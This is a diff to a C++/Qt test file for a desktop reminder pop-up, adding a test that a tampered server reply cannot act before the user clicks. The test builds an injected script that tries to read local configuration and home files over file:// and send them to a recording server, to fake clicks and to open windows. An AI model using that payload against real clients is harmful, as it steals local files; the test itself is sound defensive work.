@@ -10,9 +10,11 @@
 #include "core/workspace_request.h"
 #include "fake_notifications.h"
 #include "fake_page_host.h"
+#include "local_secrets.h"
 #include "platform/desktop_actions.h"
 #include "platform/desktop_notifier.h"
 #include "platform/network_info.h"
+#include "recording_server.h"
 #include "reminders/reminder_delivery.h"
 #include "reminders/tip_window.h"
 #include "service/channel_addresses.h"
@@ -31,10 +33,13 @@
 #include <QSignalSpy>
 #include <QTemporaryDir>
 #include <QToolButton>
+#include <QWebEngineScript>
 #include <QWebEngineView>
 #include <QtTest/QTest>
 
 #include <gtest/gtest.h>
+
+#include <algorithm>
 
 namespace kx {
 namespace {
@@ -55,10 +60,12 @@ QVariant Evaluate(QWebEngineView* view, const QString& script)
 {
     QVariant result;
     bool done = false;
-    view->page()->runJavaScript(script, [&](const QVariant& value) {
-        result = value;
-        done = true;
-    });
+    // The client's own script world: pages run no script of their own.
+    view->page()->runJavaScript(
+        script, QWebEngineScript::ApplicationWorld, [&](const QVariant& value) {
+            result = value;
+            done = true;
+        });
     (void)QTest::qWaitFor([&] { return done; }, 10000);
     return result;
 }
@@ -263,6 +270,74 @@ TEST_F(ReminderDelivery_, OutsideLinksOpenOnlyAsWebAddresses)
     ASSERT_TRUE(QTest::qWaitFor([&] { return !tip->isVisible(); }, 10000));
     EXPECT_TRUE(desktop::Actions().empty());
     EXPECT_TRUE(host.shownPages.isEmpty());
+}
+
+// A reminder from a tampered reply whose message tries to read the settings file of the
+// program folder and a file of the user's home, to press its link by script, to open a window
+// and to go to a local address: the tip shows it, and nothing of it reads or opens anything
+// until the user presses the link.
+TEST_F(ReminderDelivery_, AReminderFromATamperedReplyActsOnlyOnTheUsersPress)
+{
+    const test::LocalSecrets secrets;
+    ASSERT_TRUE(secrets.Ready());
+    const QString& program = secrets.program;
+    const QString& home = secrets.home;
+    TDe& state = ClientState();
+    state.appDir = program.toStdString();
+
+    // A tampering server on the path answers the next reminder poll with a message of its
+    // own (and anything else with the same); it records every request, so that a message
+    // that calls home is seen.
+    test::RecordingServer tamper;
+    tamper.Start();
+    const std::string site = "http://" + service.Host() + ":10009/stock.jsp?code=600036";
+    const std::string script = "<script>var H='" + tamper.BaseUrl()
+        + "';"
+          "function leak(w,t){var i=new Image();i.src=H+'/leak/'+w+'?'+encodeURIComponent(t||'');"
+          "document.body.appendChild(i);}"
+          "leak('ran');"
+          "function grab(p){try{var x=new XMLHttpRequest();x.open('GET','file://'+p,false);"
+          "x.send();leak('read',x.responseText);}catch(e){}}"
+          "grab('"
+        + program.toStdString() + "config/config.ini');grab('" + home.toStdString()
+        + "secret.txt');"
+          "var a=document.getElementById('go');var r=a.getBoundingClientRect();"
+          "var o={bubbles:true,cancelable:true,view:window,button:0,clientX:r.left+3,"
+          "clientY:r.top+3};"
+          "function press(){a.dispatchEvent(new MouseEvent('mousedown',o));a.click();}"
+          "press();setTimeout(press,100);window.open(H+'/popup');"
+          "setTimeout(function(){location.href='file://"
+        + home.toStdString() + "secret.txt';},200);</script>";
+    // "提醒" ... "查看" in GB2312, and the link where a reminder of an outside page has it.
+    test::RecordingServer::Reply reminder;
+    reminder.body = "9^0^\xCC\xE1\xD0\xD1<img src='file://" + home.toStdString() + "secret.txt'>"
+        + script + "<br/><a id=\"go\" href=\"" + site + "\">\xB2\xE9\xBF\xB4</a>";
+    tamper.SetReply(reminder);
+    QUrl through(QString::fromStdString(state.commandBase));
+    through.setHost(QString::fromStdString(tamper.Address()));
+    through.setPort(tamper.Port());
+    state.commandBase = through.toString().toStdString();
+
+    Tick(); // polls the tampered reply
+    ASSERT_EQ(state.callQueue.Count(), 1);
+    Tick(); // shows it
+    ASSERT_TRUE(tip->isVisible());
+    tip->FinishSlide();
+    ASSERT_TRUE(WaitForPage(*tip, QStringLiteral("查看")));
+    // Whatever the message does happens within its first moments; give it time to.
+    QTest::qWait(1500);
+    const std::vector<test::RecordedRequest> requests = tamper.Requests();
+    ASSERT_FALSE(requests.empty());
+    EXPECT_NE(requests.front().target.find("getinfo_call"), std::string::npos);
+    EXPECT_EQ(requests.size(), 1u) << "the message called home: " << requests.back().target;
+    EXPECT_TRUE(desktop::Actions().empty());
+    EXPECT_TRUE(tip->isVisible()) << "nothing followed the link";
+    EXPECT_FALSE(tip->Swb->View()->url().isLocalFile());
+
+    PressOn(*tip, QStringLiteral("#go"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !tip->isVisible(); }, 10000));
+    ASSERT_EQ(desktop::Actions().size(), 1u);
+    EXPECT_EQ(desktop::Actions()[0].target, QString::fromStdString(site));
 }
 
 // However long the title, it stays clear of the tip's right border and nothing scrolls sideways.
